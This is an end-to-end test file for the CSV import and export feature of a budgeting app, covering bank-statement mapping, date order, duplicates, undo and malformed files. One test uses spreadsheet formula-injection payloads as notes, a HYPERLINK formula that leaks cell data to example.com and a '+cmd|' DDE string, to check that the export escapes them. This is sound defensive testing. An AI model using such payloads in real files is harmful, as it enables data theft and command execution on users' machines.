import { readFile } from "node:fs/promises";
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import { exportLedgerCsv } from "../src/core/exportDocuments";
import type { LedgerState } from "../src/core/model";
import { makeLedger, makeTransaction } from "../src/core/testing/factories";
import {
  expectAccessible,
  openApp,
  readIdbKey,
  readStored,
  readStoredText,
  setupBrowser,
  shot,
} from "./harness";

const browser = setupBrowser();
/**
 * Holds a record after an import and is null before one and after an undo; the tests read it to
 * tell these states apart.
 */
const LAST_IMPORT_KEY = "kestrova-data-v1-last-import";

/** Picks a file through the real file chooser that "Import CSV" opens. */
async function chooseCsv(page: Page, name: string, bytes: Buffer): Promise<void> {
  // The wait starts before the click, since the chooser opens as a result of it.
  const chooser = page.waitForEvent("filechooser");
  await page.getByRole("button", { name: /^Import CSV/ }).click();
  const picker = await chooser;
  expect(picker.isMultiple()).toBe(false);
  // The file is handed over from memory, so the tests need no files on disk.
  await picker.setFiles({ name, mimeType: "text/csv", buffer: bytes });
}

async function pickOption(page: Page, field: string, option: string): Promise<void> {
  // `exact` matters because names match by part otherwise: "Date" would also find "Date order".
  await page.getByRole("combobox", { name: field, exact: true }).click();
  await page.getByRole("option", { name: option, exact: true }).click();
}

/**
 * Each row tests something: the sign decides between expense and income, "salary" and "food"
 * differ in case from the ledger's categories, Rent, Gym and Pets are new, and the last row has no
 * category. No day is above 12, so the dates alone cannot tell day from month.
 */
const bankStatement = [
  "Booking Date;Description;Memo;Amount;Category",
  "01/03/2026;Rent March;Standing order;-1.250,00;Rent",
  "02/03/2026;Salary;ACME Ltd;3.400,00;salary",
  "05/03/2026;Gym;;-39,90;Gym",
  "06/03/2026;Coffee;Card 1234;-4,50;food",
  "07/03/2026;Vet;;-80,00;Pets",
  "08/03/2026;Bus;;-2,20;",
].join("\r\n");

/**
 * The fixed seed gives the same 30 transactions each time, which the later counts build on: 30 + 6
 * = 36 and 30 + 12 = 42.
 */
function ledger(theme: "dark" | "light"): LedgerState {
  const base = makeLedger({ transactions: 30, events: 2, seed: 9 });
  return { ...base, settings: { ...base.settings, theme } };
}

describe("Import CSV", () => {
  it("maps a bank statement, imports it in one change, and undoes it after a reload", async () => {
    const current = ledger("dark");
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    expect(await page.getByRole("button", { name: /^Undo last import/ }).count()).toBe(0);

    // Semicolons, decimal commas and a byte-order mark.
    await chooseCsv(
      page,
      "statement.csv",
      Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), Buffer.from(bankStatement, "utf8")]),
    );
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.waitFor();
    expect(await step.innerText()).toContain("statement.csv · 6 rows");
    expect(await step.getByRole("combobox", { name: "Date", exact: true }).innerText()).toBe(
      "Booking Date",
    );
    expect(await step.getByRole("combobox", { name: "Amount" }).innerText()).toBe("Amount");
    expect(await step.getByRole("button", { name: "Description", pressed: true }).count()).toBe(1);
    expect(await step.getByRole("button", { name: "Memo", pressed: true }).count()).toBe(1);
    // Days and months up to 12 only: the user chooses.
    expect(await step.getByRole("button", { name: "Continue" }).isDisabled()).toBe(true);
    expect(await step.innerText()).toContain(
      "Choose whether the dates give the day or the month first.",
    );
    await pickOption(page, "Date format", "Mar 1, 2026 (day first)");
    await expectAccessible(page);
    await shot(page, "import-dark-mapping");
    await step.getByRole("region", { name: "First rows of the file" }).scrollIntoViewIfNeeded();
    await shot(page, "import-dark-mapping-rows");

    await step.getByRole("button", { name: "Continue" }).click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.waitFor();
    const text = await confirm.innerText();
    expect(text).toContain("Import 6 transactions from Mar 1, 2026 to Mar 8, 2026?");
    expect(text).toContain("3 new categories: Rent, Gym, Pets");
    await expectAccessible(page);
    await shot(page, "import-dark-confirm");

    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 6 transactions").waitFor();
    expect(await page.getByRole("dialog", { name: "Import CSV" }).count()).toBe(0);
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(36);
    const stored = await readStored(page);
    const added = (
      stored.transactions as { notes?: string; amount: number; category: string; type: string }[]
    ).slice(0, 6);
    expect(added.map((t) => [t.type, t.amount, t.category, t.notes])).toEqual([
      ["expense", 2.2, "Other", "Bus"],
      ["expense", 80, "Pets", "Vet"],
      ["expense", 4.5, "Food", "Coffee · Card 1234"],
      ["expense", 39.9, "Gym", "Gym"],
      ["income", 3400, "Salary", "Salary · ACME Ltd"],
      ["expense", 1250, "Rent", "Rent March · Standing order"],
    ]);
    expect(stored.expenseCategories).toEqual([...current.expenseCategories, "Rent", "Gym", "Pets"]);
    await expect.poll(() => readIdbKey(page, LAST_IMPORT_KEY)).not.toBeNull();

    // The undo outlives a reload: it follows the record kept beside the document.
    await page.reload();
    const undoRow = page.getByRole("button", { name: /^Undo last import/ });
    await undoRow.waitFor();
    await undoRow.click();
    const undo = page.getByRole("alertdialog", { name: "Undo last import?" });
    expect(await undo.innerText()).toContain(
      "Remove the 6 transactions and 3 categories that the last import added?",
    );
    await undo.getByRole("button", { name: "Undo" }).click();
    await page.getByText("Import undone").waitFor();
    await expect.poll(() => readStoredText(page)).toBe(JSON.stringify(current));
    await expect.poll(() => readIdbKey(page, LAST_IMPORT_KEY)).toBeNull();
    expect(await undoRow.count()).toBe(0);
    await context.close();
  });

  it("steps back through the confirmation and the mapping step with Back, and leaves no entry behind an import", async () => {
    const current = ledger("dark");
    const { context, page } = await openApp(browser(), { seed: current, path: "/" });
    await page.getByRole("link", { name: "Settings" }).click();
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "statement.csv", Buffer.from(bankStatement, "utf8"));
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.waitFor();
    await pickOption(page, "Date format", "Mar 1, 2026 (day first)");
    await step.getByRole("button", { name: "Memo", pressed: true }).click();
    // A column list open over the step goes first, alone.
    await page.getByRole("combobox", { name: "Category", exact: true }).click();
    await page.getByRole("listbox").waitFor();
    await page.goBack();
    await page.getByRole("listbox").waitFor({ state: "detached" });
    expect(await step.count()).toBe(1);

    await step.getByRole("button", { name: "Continue" }).click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.waitFor();
    await page.goBack();
    await confirm.waitFor({ state: "detached" });
    // The mapping is as it was left, and continues from there.
    expect(new URL(page.url()).pathname).toBe("/settings");
    expect(await step.getByRole("combobox", { name: "Date format" }).innerText()).toBe(
      "Mar 1, 2026 (day first)",
    );
    expect(await step.getByRole("button", { name: "Memo", pressed: false }).count()).toBe(1);
    expect(await step.getByRole("button", { name: "Continue" }).isEnabled()).toBe(true);

    await page.goBack();
    await step.waitFor({ state: "detached" });
    expect(new URL(page.url()).pathname).toBe("/settings");
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    expect(JSON.parse((await readStoredText(page)) ?? "null")).toEqual(current);
    await page.goBack();
    await page.waitForURL((url) => url.pathname === "/");

    // An import carried through takes both entries back off: Back then leaves Settings.
    await page.getByRole("link", { name: "Settings" }).click();
    await chooseCsv(page, "statement.csv", Buffer.from(bankStatement, "utf8"));
    await pickOption(page, "Date format", "Mar 1, 2026 (day first)");
    await step.getByRole("button", { name: "Continue" }).click();
    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 6 transactions").waitFor();
    await step.waitFor({ state: "detached" });
    await expect
      .poll(() => page.evaluate(() => window.history.state?.kestrovaOverlays))
      .toBe(undefined);
    await page.goBack();
    await page.waitForURL((url) => url.pathname === "/");
    await context.close();
  });

  it.each(["dark", "light"] as const)(
    "shows every column name whole at 24 px text on a 320 px screen (%s)",
    async (theme) => {
      const { context, page } = await openApp(browser(), {
        seed: ledger(theme),
        path: "/settings",
        fontSize: 24,
      });
      await page.setViewportSize({ width: 320, height: 568 });
      await page.getByRole("heading", { name: "Settings" }).waitFor();
      const file = bankStatement
        .replace("Category", "Transaction category from the bank")
        .replace("Standing order", "Standing order to Oak Lane Lettings Ltd");
      await chooseCsv(page, "statement-march-2026-checking.csv", Buffer.from(file, "utf8"));
      const step = page.getByRole("dialog", { name: "Import CSV" });
      await step.waitFor();
      await pickOption(page, "Date format", "Mar 1, 2026 (day first)");
      // The list of columns stays on the screen, its long names wrapped.
      const trigger = step.getByRole("combobox", { name: "Category", exact: true });
      await trigger.click();
      const list = page.getByRole("listbox");
      await list.waitFor();
      const listBox = (await list.boundingBox())!;
      expect(listBox.x).toBeGreaterThanOrEqual(0);
      expect(listBox.x + listBox.width).toBeLessThanOrEqual(320);
      const option = list.getByRole("option", { name: "Transaction category from the bank" });
      expect(await option.evaluate((el) => el.scrollWidth <= el.clientWidth + 1)).toBe(true);
      await option.click();
      await list.waitFor({ state: "detached" });
      expect(await trigger.innerText()).toBe("Transaction category from the bank");

      // Text drawn cut: wider than its box, where the box hides or ellipsizes the rest. The
      // first rows' table scrolls sideways, but each cell of it wraps whole.
      const cut = await step.evaluate((root) =>
        Array.from(root.querySelectorAll<HTMLElement>("*"))
          .filter((el) => el.getAttribute("aria-label") !== "First rows of the file")
          .filter((el) => {
            const style = getComputedStyle(el);
            const hides = style.overflowX !== "visible" || style.textOverflow === "ellipsis";
            return hides && el.textContent !== "" && el.scrollWidth > el.clientWidth + 1;
          })
          .map((el) => el.textContent),
      );
      expect(cut).toEqual([]);
      // Label above its select: the select spans the card rather than a sliver beside it.
      expect((await trigger.boundingBox())!.width).toBeGreaterThan(180);
      await trigger.scrollIntoViewIfNeeded();
      await shot(page, `import-${theme}-mapping-24px-320`);

      // The confirmation's title and buttons fit inside it: nothing runs past its edge.
      await step.getByRole("button", { name: "Continue" }).click();
      const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
      await confirm.waitFor();
      const overflowing = await confirm.evaluate((root) =>
        [root, ...Array.from(root.querySelectorAll<HTMLElement>("*"))]
          .filter((el) => el.scrollWidth > el.clientWidth + 1)
          .map((el) => el.textContent),
      );
      expect(overflowing).toEqual([]);
      await shot(page, `import-${theme}-confirm-24px-320`);
      await context.close();
    },
  );

  it("reads Kestrova's own export back, skipping the rows it already has unless kept", async () => {
    const current = ledger("light");
    // Eight transactions ending in May 2024, made with another seed so that they are not copies of
    // the ledger's own.
    const older = makeLedger({
      transactions: 8,
      events: 0,
      seed: 21,
      end: "2024-05-01T10:00:00.000Z",
    });
    // Four rows the ledger holds already, eight it does not.
    const file = exportLedgerCsv({
      ...current,
      transactions: [...current.transactions.slice(0, 4), ...older.transactions],
    });
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "kestrova.csv", Buffer.from(file, "utf8"));
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.waitFor();
    // The export's headers carry the fields' own names, so each field finds its column without
    // help.
    for (const field of ["Date", "Type", "Amount", "Category", "Method", "Event"])
      expect(await step.getByRole("combobox", { name: field, exact: true }).innerText()).toBe(
        field,
      );
    await shot(page, "import-light-mapping");
    // No date order is picked here, unlike for the bank statement; Continue can be pressed
    // straight away.
    await step.getByRole("button", { name: "Continue" }).click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.waitFor();
    // The file has 4 + 8 = 12 rows, of which 8 are new. The `m` flag lets `^` match at the start
    // of a later line, as the dialog's title may come before this sentence.
    expect(await confirm.innerText()).toMatch(
      /^Import 8 transactions from .+\? 4 look like ones you already have and will be skipped\./m,
    );
    await expectAccessible(page);
    await shot(page, "import-light-confirm");
    // Keeping the duplicates raises the count from 8 to 12 while the dialog stays open.
    await confirm.getByRole("switch", { name: "Keep likely duplicates" }).click();
    expect(await confirm.innerText()).toContain("Import 12 transactions");
    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 12 transactions").waitFor();
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(42);
    await context.close();
  });

  it("undoes only the imported rows left as they were, keeping one corrected since", async () => {
    const current = ledger("light");
    const file = [
      "Date,Note,Amount",
      ...["Rent", "Coffee", "Gym", "Vet", "Bus", "Tea", "Book", "Lunch"].map(
        (note, i) => `2026-03-0${i + 1},${note},-${10 + i}`,
      ),
    ].join("\n");
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "eight.csv", Buffer.from(file, "utf8"));
    await page
      .getByRole("dialog", { name: "Import CSV" })
      .getByRole("button", { name: "Continue" })
      .click();
    await page
      .getByRole("alertdialog", { name: "Import transactions?" })
      .getByRole("button", { name: "Import" })
      .click();
    await page.getByText("Imported 8 transactions").waitFor();

    // The Vet row, imported as Other, corrected to Transport through the edit sheet.
    await page.goto(`${new URL(page.url()).origin}/history`);
    await page.locator("button", { hasText: "Vet" }).first().click();
    const sheet = page.getByRole("dialog", { name: "Edit Transaction" });
    await sheet.getByRole("button", { name: "Transport" }).click();
    await sheet.getByRole("button", { name: "Update" }).click();
    await page.getByText("Transaction updated").waitFor();
    await expect
      .poll(async () => {
        const stored = (await readStored(page)).transactions as { notes?: string }[];
        return stored.find((t) => t.notes === "Vet");
      })
      .toMatchObject({ category: "Transport" });

    await page.goto(`${new URL(page.url()).origin}/settings`);
    await page.getByRole("button", { name: /^Undo last import/ }).click();
    const undo = page.getByRole("alertdialog", { name: "Undo last import?" });
    expect(await undo.innerText()).toContain(
      "Remove the 7 imported transactions you haven't changed? The 1 you changed stays.",
    );
    await shot(page, "import-light-undo-changed");
    await undo.getByRole("button", { name: "Undo" }).click();
    await page.getByText("Import undone").waitFor();
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(current.transactions.length + 1);
    const stored = (await readStored(page)).transactions as { notes?: string; category: string }[];
    expect(stored[0]).toMatchObject({ notes: "Vet", category: "Transport", amount: 13 });
    expect(stored.slice(1)).toEqual(current.transactions);
    await context.close();
  });

  it("exports formula-like notes guarded and reads them back exactly, long notes shortened", async () => {
    const base = ledger("dark");
    const notes = [
      '=HYPERLINK("http://example.com/?leak="&A1,"Refund")',
      "+cmd|' /C calc'!A0",
      "'-already quoted",
      "Receipt ".repeat(200),
    ];
    const records = notes.map((note, i) =>
      makeTransaction({ notes: note, amount: 10 + i, date: `2026-02-0${9 - i}T10:00:00.000Z` }),
    );
    const source = await openApp(browser(), {
      seed: { ...base, transactions: records },
      path: "/settings",
    });
    await source.page.getByRole("heading", { name: "Settings" }).waitFor();
    const download = source.page.waitForEvent("download");
    await source.page.getByRole("button", { name: /^Export CSV/ }).click();
    const bytes = await readFile((await (await download).path())!);
    await source.context.close();
    const text = bytes.toString("utf8");
    expect(text).toContain(`"'=HYPERLINK(""http://example.com/?leak=""&A1,""Refund"")"`);
    expect(text).toContain(`"'+cmd|' /C calc'!A0"`);
    expect(text).toContain(`"''-already quoted"`);
    expect(text).not.toMatch(/(^|,)"[=+\-@\t\r]/m);

    const { context, page } = await openApp(browser(), { seed: base, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "kestrova.csv", bytes);
    await page
      .getByRole("dialog", { name: "Import CSV" })
      .getByRole("button", { name: "Continue" })
      .click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.getByText("1 note was shortened to 1,000 characters").waitFor();
    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 4 transactions").waitFor();
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(base.transactions.length + 4);
    const stored = (await readStored(page)).transactions as { notes?: string }[];
    expect(stored.slice(0, 4).map((t) => t.notes)).toEqual([
      ...notes.slice(0, 3),
      notes[3]!.slice(0, 1000),
    ]);
    await context.close();
  });

  it.each([
    ["an empty file", Buffer.alloc(0), "This file is empty."],
    [
      "a binary file",
      Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, 0x49, 0x48]),
      "This file isn't a CSV text file.",
    ],
    [
      "a header alone",
      Buffer.from('"Date","Type","Amount"\n'),
      "This file has a header but no rows under it.",
    ],
    [
      "no amounts",
      Buffer.from("Date,Notes\n2026-03-01,Tea\n"),
      "None of this file's columns holds amounts.",
    ],
    [
      "a header of 5,000 columns",
      Buffer.from(
        `${Array.from({ length: 5000 }, (_, i) => (i === 0 ? "Date" : i === 1 ? "Amount" : `Field ${i}`)).join(",")}\n` +
          `2026-03-01,-9${",1".repeat(4998)}\n`,
      ),
      "This file has more than 500 columns, too many to import.",
    ],
    [
      "a quote that never closes",
      Buffer.from(
        [
          "Date,Description,Amount",
          ...Array.from(
            { length: 10 },
            (_, i) => `2026-03-${String(i + 1).padStart(2, "0")},Tea,-2`,
          ),
          '2026-03-11,"Card payment,-9',
          ...Array.from({ length: 2000 }, () => "2026-03-12,Bus,-1"),
        ].join("\r\n"),
      ),
      "Row 12 opens a quote that never closes.",
    ],
  ])("refuses %s in plain words and changes nothing", async (_, bytes, message) => {
    const current = ledger("dark");
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "bad.csv", bytes);
    await page.getByText(message).waitFor();
    expect(await page.getByRole("dialog", { name: "Import CSV" }).count()).toBe(0);
    expect(await readIdbKey(page, LAST_IMPORT_KEY)).toBeNull();
    expect(JSON.parse((await readStoredText(page)) ?? "null")).toEqual(current);
    await context.close();
  });

  it("reads a statement below its account lines, leaving out pending and balance rows", async () => {
    const current = ledger("light");
    const { context, page } = await openApp(browser(), {
      seed: current,
      path: "/settings",
      fontSize: 24,
    });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    const statement = [
      "Kontoumsätze Girokonto",
      "Kontoinhaber;Max Mustermann",
      "",
      "Buchungstag;Verwendungszweck;Betrag;Status",
      "14.03.26;Anfangssaldo;1.000,00;Gebucht",
      "15.03.26;Kaffee Bohne;-3,50;Gebucht",
      "15.03.26;Kaffee Bohne;-3,50;Gebucht",
      "16.03.26;SEPA-Lastschrift;-80,00;Gebucht",
      ";Stadtwerke Abschlag;;",
      "17.03.26;Tankstelle;-50,00;Vorgemerkt",
    ].join("\r\n");
    await chooseCsv(page, "konto.csv", Buffer.from(statement, "utf8"));
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.waitFor();
    expect(await step.innerText()).toContain("konto.csv · 6 rows");
    expect(await step.getByRole("combobox", { name: "Amount" }).innerText()).toBe("Betrag");
    await step.getByRole("button", { name: "Continue" }).click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.waitFor();
    const text = await confirm.innerText();
    // Two coffees on one day are two coffees, and an empty ledger has no duplicates.
    expect(text).toContain("Import 3 transactions from Mar 15, 2026 to Mar 16, 2026?");
    expect(text).not.toContain("already have");
    expect(text).toContain("1 pending row will be skipped.");
    expect(text).toContain("1 balance row will be skipped.");
    expect(text).toContain(
      "1 line without a date will be added to the notes of the transaction above.",
    );
    await expectAccessible(page);
    await shot(page, "import-light-confirm-skipped");
    await page.setViewportSize({ width: 320, height: 568 });
    await shot(page, "import-light-confirm-skipped-320");
    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 3 transactions").waitFor();
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(33);
    const added = ((await readStored(page)).transactions as { notes?: string }[]).slice(0, 3);
    expect(added.map((t) => t.notes)).toEqual([
      "SEPA-Lastschrift · Stadtwerke Abschlag",
      "Kaffee Bohne",
      "Kaffee Bohne",
    ]);
    await context.close();
  });

  it("reads a file with a 10 MB cell, cutting it to a 1,000-character note, and counts an amount beyond the limit", async () => {
    const current = ledger("dark");
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    const huge = "Card payment ".repeat(800_000);
    await chooseCsv(
      page,
      "huge.csv",
      Buffer.from(
        `Date,Description,Amount\r\n2026-03-01,${huge},-9\r\n2026-03-02,Tea,-2\r\n2026-03-03,Lottery,${"9".repeat(20)}\r\n`,
      ),
    );
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.getByRole("button", { name: "Continue" }).click();
    const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
    await confirm.waitFor();
    const text = (await confirm.textContent()) ?? "";
    expect(text).toContain("Import 2 transactions from Mar 1, 2026 to Mar 2, 2026?");
    expect(text).toContain("1 note was shortened to 1,000 characters");
    expect(text).toContain("1 row with an amount too large to keep will be skipped.");
    await confirm.getByRole("button", { name: "Import" }).click();
    await page.getByText("Imported 2 transactions").waitFor();
    await expect
      .poll(async () => ((await readStored(page)).transactions as unknown[]).length)
      .toBe(32);
    const added = ((await readStored(page)).transactions as { notes?: string }[]).slice(0, 2);
    expect(added.map((t) => t.notes)).toEqual(["Tea", huge.slice(0, 1000)]);
    await context.close();
  });

  it("opens a file of no readable dates at the mapping step, leaving the date column to the user", async () => {
    const current = ledger("dark");
    const { context, page } = await openApp(browser(), { seed: current, path: "/settings" });
    await page.getByRole("heading", { name: "Settings" }).waitFor();
    await chooseCsv(page, "nodates.csv", Buffer.from("When,Amount\nsoon,5\n"));
    const step = page.getByRole("dialog", { name: "Import CSV" });
    await step.waitFor();
    await step.getByText("Choose the column that holds the dates.").waitFor();
    expect(await step.getByRole("button", { name: "Continue" }).isDisabled()).toBe(true);
    expect(JSON.parse((await readStoredText(page)) ?? "null")).toEqual(current);
    await context.close();
  });

  describe.each<["dark" | "light", number]>([
    ["dark", 16],
    ["light", 24],
  ])("the mapping step's choices, %s at %i px", (theme, fontSize) => {
    async function open(name: string, text: string) {
      const current = ledger(theme);
      const { context, page } = await openApp(browser(), {
        seed: current,
        path: "/settings",
        fontSize,
      });
      await page.getByRole("heading", { name: "Settings" }).waitFor();
      await chooseCsv(page, name, Buffer.from(text, "utf8"));
      const step = page.getByRole("dialog", { name: "Import CSV" });
      await step.waitFor();
      // The choice and, below it, the first rows as read, in view at each size.
      const look = async (what: string, below: ReturnType<Page["getByRole"]>) => {
        await below.scrollIntoViewIfNeeded();
        await expectAccessible(page);
        await shot(page, `import-${theme}-${fontSize}-${what}`);
        await page.setViewportSize({ width: 320, height: 568 });
        await below.scrollIntoViewIfNeeded();
        await shot(page, `import-${theme}-${fontSize}-${what}-320`);
        await page.setViewportSize({ width: 390, height: 844 });
      };
      const importAll = async (count: number) => {
        await step.getByRole("button", { name: "Continue" }).click();
        const confirm = page.getByRole("alertdialog", { name: "Import transactions?" });
        await confirm.getByRole("button", { name: "Import" }).click();
        await page.getByText(`Imported ${count} transactions`).waitFor();
        const stored = (await readStored(page)).transactions as {
          type: string;
          amount: number;
          date: string;
          notes?: string;
        }[];
        return stored.slice(0, count);
      };
      return { context, page, step, look, importAll };
    }
    const text = (step: ReturnType<Page["getByRole"]>, field: string) =>
      step.getByRole("combobox", { name: field, exact: true }).innerText();

    it("moves the header below an account line the read took for titles", async () => {
      const file = [
        "Account,12345678",
        "Holder,Jo Smith,Current account",
        "Date,Details,Amount",
        "2024-03-01,Corner Deli,-9.00",
        "2024-03-02,City Bus,-2.20",
        "2024-03-03,Salary,1500.00",
      ].join("\r\n");
      const { context, page, step, look, importAll } = await open("preamble.csv", file);
      expect(await text(step, "Header")).toBe("Header is on row 2");
      expect(await text(step, "Amount")).not.toBe("Amount");
      await pickOption(page, "Header", "Header is on row 3");
      await step.getByText("preamble.csv · 3 rows").waitFor();
      expect(await text(step, "Date")).toBe("Date");
      expect(await text(step, "Amount")).toBe("Amount");
      await look("header-row", step.getByRole("list", { name: "First lines of the file" }));
      const added = await importAll(3);
      expect(added.map((t) => [t.type, t.amount, t.notes])).toEqual([
        ["income", 1500, "Salary"],
        ["expense", 2.2, "City Bus"],
        ["expense", 9, "Corner Deli"],
      ]);
      await context.close();
    });

    it("reads two-digit day-or-month dates the way the user chooses", async () => {
      const file = [
        "Date;Description;Amount",
        "05/12/24;Bakery;-3,80",
        "03/11/24;Pharmacy;-12,40",
        "01/10/24;Refund;20,00",
      ].join("\n");
      const { context, page, step, look, importAll } = await open("short-years.csv", file);
      expect(await text(step, "Date format")).toBe("Choose…");
      expect(await step.getByRole("button", { name: "Continue" }).isDisabled()).toBe(true);
      await step.getByRole("combobox", { name: "Date format", exact: true }).click();
      expect(await page.getByRole("option").allInnerTexts()).toEqual([
        "Choose…",
        "Dec 5, 2024 (day first)",
        "May 12, 2024 (month first)",
      ]);
      await shot(page, `import-${theme}-${fontSize}-date-format-open`);
      await page.getByRole("option", { name: "Dec 5, 2024 (day first)" }).click();
      const dates = step.getByRole("list", { name: "Dates as read" });
      expect(await dates.innerText()).toContain("Nov 3, 2024");
      await look("date-format", dates);
      const added = await importAll(3);
      expect(added.map((t) => t.notes)).toEqual(["Bakery", "Pharmacy", "Refund"]);
      // Local dates in the ledger's zone: the 5th of December, not the 12th of May.
      expect(new Date(added[0]!.date).getMonth()).toBe(11);
      await context.close();
    });

    it("asks whether bare positive amounts are money in or money out", async () => {
      const file = [
        "Date,Merchant,Amount",
        "2024-03-01,Coffee House,4.50",
        "2024-03-02,Book Shop,18.99",
        "2024-03-04,Grocer,62.10",
      ].join("\n");
      const { context, page, step, look, importAll } = await open("card.csv", file);
      expect(await text(step, "Positive amounts are")).toBe("money in");
      await expectAccessible(page);
      await pickOption(page, "Positive amounts are", "money out");
      const amounts = step.getByRole("list", { name: "Amounts as read" });
      expect(await amounts.innerText()).toContain("Money out 18.99");
      await look("direction", amounts);
      const added = await importAll(3);
      expect(added.map((t) => [t.type, t.amount])).toEqual([
        ["expense", 62.1],
        ["expense", 18.99],
        ["expense", 4.5],
      ]);
      await context.close();
    });
  });
});
